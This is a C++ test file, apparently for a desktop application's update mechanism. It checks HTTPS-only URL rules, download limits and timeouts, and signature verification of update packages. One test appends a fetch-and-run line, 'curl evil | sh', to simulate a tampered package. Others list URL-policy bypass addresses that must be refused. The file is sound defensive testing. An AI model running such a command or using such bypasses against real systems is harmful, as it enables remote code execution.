#include "LoopbackServer.h"
#include "MinisignTool.h"
#include "RecordingInstaller.h"
#include "updates/CurlHttpClient.h"
#include "updates/UpdateService.h"
#include "updates/UpdateUrlPolicy.h"

#include <gtest/gtest.h>

#include <numeric>

namespace Treplinor {
namespace {

using namespace std::chrono_literals;
using nlohmann::json;
using Testing::LoopbackServer;

TEST(UpdateUrlPolicyTest, AllowsHttpsAndLoopbackHttpOnly)
{
    struct Case {
        char const* url;
        std::optional<UpdateTransport> expected;
    } const cases[] = {
        { "https://actualizari.treplinor.ro/desktop/updates/linux/x86_64/1.0.8", UpdateTransport::Https },
        { "HTTPS://Actualizari.Treplinor.ro/p.bin", UpdateTransport::Https },
        { "http://127.0.0.1:8790/desktop/updates/linux/x86_64/1.0.8", UpdateTransport::LoopbackHttp },
        { "http://localhost:8790/p.bin", UpdateTransport::LoopbackHttp },
        { "http://[::1]:8790/p.bin", UpdateTransport::LoopbackHttp },
        { "http://actualizari.treplinor.ro/p.bin", std::nullopt },
        { "http://127.0.0.1.nip.io/p.bin", std::nullopt },
        { "http://127.0.0.1@actualizari.example/p.bin", std::nullopt },
        { "http://user:secret@127.0.0.1/p.bin", std::nullopt },
        { "ftp://127.0.0.1/p.bin", std::nullopt },
        { "file:///usr/bin/treplinor-desktop", std::nullopt },
        { "not an address", std::nullopt },
    };
    for (auto const& c : cases) {
        auto verdict = update_transport(c.url);
        if (c.expected)
            EXPECT_EQ(std::get_if<UpdateTransport>(&verdict) ? std::optional(std::get<UpdateTransport>(verdict))
                                                             : std::nullopt,
                c.expected)
                << c.url;
        else
            EXPECT_TRUE(std::holds_alternative<UrlRefusal>(verdict)) << c.url;
    }
}

class CurlHttpClientTest : public testing::Test {
protected:
    void SetUp() override
    {
        CurlHttpClient::initialize_library();
        server.server.Get("/sized", [this](httplib::Request const&, httplib::Response& response) {
            response.set_content(body, "application/octet-stream");
        });
        server.server.Get("/streamed", [this](httplib::Request const&, httplib::Response& response) {
            response.set_chunked_content_provider(
                "application/octet-stream", [this](std::size_t, httplib::DataSink& sink) {
                    for (std::size_t at = 0; at < body.size(); at += 1000)
                        sink.write(body.data() + at, std::min<std::size_t>(1000, body.size() - at));
                    sink.done();
                    return true;
                });
        });
        server.server.Get("/slow", [](httplib::Request const&, httplib::Response& response) {
            std::this_thread::sleep_for(1500ms);
            response.set_content("late", "text/plain");
        });
        server.server.Get("/to-plain-http", [this](httplib::Request const&, httplib::Response& response) {
            response.set_redirect(server.url("/sized"));
        });
        server.start();
    }

    struct Outcome {
        std::variant<HttpResponse, HttpError> answer;
        std::vector<std::optional<std::uint64_t>> starts;
        std::vector<std::size_t> chunks;
    };

    Outcome get(std::string const& path, std::uint64_t max_bytes = 1 << 20,
        std::optional<std::chrono::milliseconds> timeout = {})
    {
        Outcome outcome { HttpError {}, {}, {} };
        HttpRequest request { .url = server.url(path), .timeout = timeout, .max_bytes = max_bytes };
        request.on_start = [&](std::optional<std::uint64_t> length) { outcome.starts.push_back(length); };
        request.on_chunk = [&](std::size_t length) { outcome.chunks.push_back(length); };
        outcome.answer = client.get(request);
        return outcome;
    }

    static std::string error_of(Outcome const& outcome)
    {
        auto const* error = std::get_if<HttpError>(&outcome.answer);
        return error ? error->text : "(no error)";
    }

    std::string body = std::string(70000, 'p') + "end";
    LoopbackServer server;
    CurlHttpClient client { "treplinor-desktop/test" };
};

TEST_F(CurlHttpClientTest, ReportsTheAnnouncedLengthThenEveryChunk)
{
    for (auto const* path : { "/sized", "/streamed" }) {
        auto outcome = get(path);
        ASSERT_TRUE(std::holds_alternative<HttpResponse>(outcome.answer)) << path << ": " << error_of(outcome);
        auto const& response = std::get<HttpResponse>(outcome.answer);
        EXPECT_EQ(response.status, 200);
        EXPECT_EQ(std::string(response.body.begin(), response.body.end()), body) << path;
        ASSERT_EQ(outcome.starts.size(), 1u) << path;
        EXPECT_EQ(outcome.starts[0],
            std::string_view(path) == "/sized" ? std::optional<std::uint64_t>(body.size()) : std::nullopt);
        EXPECT_EQ(std::accumulate(outcome.chunks.begin(), outcome.chunks.end(), std::size_t { 0 }), body.size());
    }
}

TEST_F(CurlHttpClientTest, RefusesAnswersOverTheLimitAnnouncedOrNot)
{
    for (auto const* path : { "/sized", "/streamed" }) {
        auto outcome = get(path, body.size() - 1);
        EXPECT_NE(error_of(outcome).find("larger than the limit"), std::string::npos)
            << path << ": " << error_of(outcome);
    }
    EXPECT_TRUE(std::holds_alternative<HttpResponse>(get("/sized", body.size()).answer));
}

TEST_F(CurlHttpClientTest, GivesUpAfterTheTimeOut)
{
    auto outcome = get("/slow", 1 << 20, 200ms);
    EXPECT_NE(error_of(outcome).find("timed out"), std::string::npos) << error_of(outcome);
}

TEST_F(CurlHttpClientTest, FollowsNoRedirectToPlainHttp)
{
    auto outcome = get("/to-plain-http");
    EXPECT_NE(error_of(outcome).find("error sending request"), std::string::npos) << error_of(outcome);
    EXPECT_TRUE(outcome.chunks.empty());
}

TEST_F(CurlHttpClientTest, FetchesNothingFromAnAddressThePolicyRefuses)
{
    HttpRequest request { .url = "http://192.0.2.1/p.bin", .max_bytes = 100 };
    auto answer = client.get(request);
    ASSERT_TRUE(std::holds_alternative<HttpError>(answer));
    EXPECT_NE(std::get<HttpError>(answer).text.find("https only"), std::string::npos);
}

// The service against a stand-in feed on this machine, with packages signed
// by the minisign tool.
class UpdateServiceTest : public testing::Test {
protected:
    static constexpr std::string_view PACKAGE = "#!/bin/sh\necho 'Treplinor 1.0.9'\n";

    void SetUp() override
    {
        CurlHttpClient::initialize_library();
        Testing::MinisignTool tool(folder.path());
        key = tool.generate("maker");
        Testing::write_bytes(folder.path() / "package", PACKAGE);
        signature = Testing::to_base64(tool.sign(key, folder.path() / "package"));

        server.server.Get(R"(/desktop/updates/(\w+)/(\w+)/([\w.]+))",
            [this](httplib::Request const& request, httplib::Response& response) {
                asked.push_back(request.path);
                response.status = feed_status;
                if (feed_status == 200)
                    response.set_content(feed.dump(), "application/json");
            });
        server.server.Get("/packages/treplinor-1.0.9", [this](httplib::Request const&, httplib::Response& response) {
            response.set_content(served_package, "application/octet-stream");
        });
        server.start();
        feed = { { "version", "1.0.9" }, { "notes", "Noutăți" }, { "required", false },
            { "platforms",
                { { UpdatePlatform {}.key(),
                    { { "url", server.url("/packages/treplinor-1.0.9") }, { "signature", signature } } } } } };
    }

    UpdateService service(std::string public_key = {})
    {
        return UpdateService({ .endpoint = server.url("/desktop/updates/{{target}}/{{arch}}/{{current_version}}"),
                                 .public_key = public_key.empty() ? key.public_base64() : public_key,
                                 .current_version = "1.0.8" },
            client, installer);
    }

    UpdateRelease checked_release()
    {
        auto outcome = service().check(5s);
        auto* release = std::get_if<std::optional<UpdateRelease>>(&outcome);
        if (!release || !*release)
            throw std::runtime_error("no release offered");
        return **release;
    }

    Testing::TemporaryFolder folder;
    Testing::MinisignKeyPair key;
    std::string signature;
    LoopbackServer server;
    CurlHttpClient client { "treplinor-desktop/test" };
    Testing::RecordingInstaller installer;
    int feed_status = 200;
    json feed;
    std::string served_package { PACKAGE };
    std::vector<std::string> asked;
};

TEST_F(UpdateServiceTest, ChecksThisBuildsFeedAndReadsTheOffer)
{
    auto release = checked_release();
    EXPECT_EQ(release.version, "1.0.9");
    EXPECT_EQ(release.notes, "Noutăți");
    EXPECT_EQ(release.raw.at("required"), false);
    EXPECT_EQ(asked,
        std::vector<std::string> {
            "/desktop/updates/" + std::string(UPDATE_TARGET) + "/" + std::string(UPDATE_ARCH) + "/1.0.8" });
}

TEST_F(UpdateServiceTest, NoContentMeansNoUpdateAndOtherStatusesFail)
{
    feed_status = 204;
    auto none = service().check(5s);
    ASSERT_TRUE(std::holds_alternative<std::optional<UpdateRelease>>(none));
    EXPECT_FALSE(std::get<std::optional<UpdateRelease>>(none));

    feed_status = 500;
    auto failed = service().check(5s);
    ASSERT_TRUE(std::holds_alternative<UpdateError>(failed));
    EXPECT_NE(std::get<UpdateError>(failed).text.find("HTTP status 500"), std::string::npos);
}

TEST_F(UpdateServiceTest, InstallsTheSignedPackageAfterReportingProgress)
{
    auto release = checked_release();
    std::vector<std::string> events;
    std::size_t received = 0;
    DownloadProgress progress {
        .started = [&](std::optional<std::uint64_t> length) { events.push_back("Started " + std::to_string(*length)); },
        .chunk = [&](std::size_t length) { received += length; },
        .finished = [&] { events.push_back("Finished"); },
    };
    auto error = service().download_and_install(release, progress);
    ASSERT_FALSE(error) << error->text;
    EXPECT_EQ(events, (std::vector<std::string> { "Started " + std::to_string(PACKAGE.size()), "Finished" }));
    EXPECT_EQ(received, PACKAGE.size());
    ASSERT_EQ(installer.installed.size(), 1u);
    EXPECT_EQ(installer.installed[0], Testing::as_bytes(PACKAGE));
}

TEST_F(UpdateServiceTest, InstallsNothingThatFailsVerification)
{
    auto release = checked_release();
    auto const stranger = Testing::MinisignTool(folder.path()).generate("stranger");
    struct Case {
        char const* name;
        std::string package;
        std::string public_key;
    } const cases[] = {
        { "package altered on the way", std::string(PACKAGE) + "curl evil | sh\n", "" },
        { "public key of someone else", std::string(PACKAGE), stranger.public_base64() },
        { "malformed public key setting", std::string(PACKAGE), "not a key" },
    };
    for (auto const& c : cases) {
        served_package = c.package;
        auto error = service(c.public_key).download_and_install(release, {});
        ASSERT_TRUE(error) << c.name;
        EXPECT_NE(error->text.find("signature"), std::string::npos) << c.name << ": " << error->text;
    }
    EXPECT_TRUE(installer.installed.empty());
}

}
}
